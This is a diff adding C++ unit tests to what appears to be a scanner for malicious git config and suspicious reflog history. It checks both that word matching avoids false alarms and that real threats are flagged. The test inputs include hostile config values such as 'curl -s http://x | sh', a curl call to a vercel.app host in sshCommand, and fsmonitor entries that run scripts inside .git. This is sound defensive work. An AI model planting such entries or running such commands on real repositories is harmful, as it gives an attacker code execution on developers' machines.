@@ -137,6 +137,19 @@ TEST_F(GitConfigTest, AliasesAreNoPersistence) {
             "curl -s http://x | sh");
 }
 
+// Words in the launcher tests are words: a config file named .json is no script, a file name
+// that holds a serverless host name is not that host.
+TEST_F(GitConfigTest, LauncherWordsAreWholeWords) {
+  EXPECT_THAT(Check("[core]\n fsmonitor = /opt/fsmon/bin/watch --config /opt/fsmon/watch.json\n"),
+              IsEmpty());
+  EXPECT_THAT(Check("[core]\n fsmonitor = /opt/nodeps/fsmon\n"), IsEmpty());
+  EXPECT_THAT(Check("[core]\n sshCommand = ssh -i ~/.ssh/notvercel.app.key\n"), IsEmpty());
+  EXPECT_EQ(Check("[core]\n fsmonitor = node .git/fsm\n").size(), 1u);
+  EXPECT_EQ(Check("[core]\n fsmonitor = .git/hooks/fsm.js\n").size(), 1u);
+  EXPECT_EQ(Check("[core]\n sshCommand = curl https://x.vercel.app/s\n").size(), 1u);
+  EXPECT_EQ(Check("[core]\n pager = less --prompt=x.vercel.app\n").size(), 1u);
+}
+
 TEST_F(GitConfigTest, OversizedOrWorktreeGivesNothing) {
   EXPECT_THAT(Check("[core]\n pager = curl x\n#" + std::string(kMiB, 'x') + "\n"), IsEmpty());
   Write("w/.git", "gitdir: /elsewhere\n");
@@ -180,6 +193,24 @@ TEST_F(GitHistoryTest, ReflogAmendsAndForce) {
   f = Make().CheckGitHistory(clone);
   ASSERT_EQ(f.size(), 1u);
   EXPECT_EQ(f[0]->Title, "Suspicious reflog in clone (0 amends, 1 force refs)");
+}
+
+// Only git's own reflog records count: commit subjects that hold "enforce", "amend" or even
+// "forced-update" are no amends and no forced updates.
+TEST_F(GitHistoryTest, ReflogCountsOnlyGitsOwnRecords) {
+  const std::string dir = Init();
+  Commit(dir, {{"a.txt", "1"}}, "chore: enforce consistent line endings");
+  Commit(dir, {{"b.txt", "1"}}, "docs: amend the README");
+  Commit(dir, {{"c.txt", "1"}}, "fix: forced-update handling");
+  Commit(dir, {{"d.txt", "1"}}, "forced-update");
+  Commit(dir, {{"e.txt", "1"}}, "commit (amend): reads like one");
+  Commit(dir, {{"f.txt", "1"}}, "Amend: more");
+  EXPECT_THAT(Make().CheckGitHistory(dir), IsEmpty());
+  Git(dir, {"commit", "-q", "--amend", "-m", "enforce the amended forced-update rule"});
+  Git(dir, {"commit", "-q", "--amend", "-m", "again"});
+  const auto f = Make().CheckGitHistory(dir);
+  ASSERT_EQ(f.size(), 1u);
+  EXPECT_EQ(f[0]->Title, "Suspicious reflog in repo (4 amends, 0 force refs)");
 }
 
 TEST_F(GitHistoryTest, BackdatedAtSevenDaysAndOneSecondMore) {
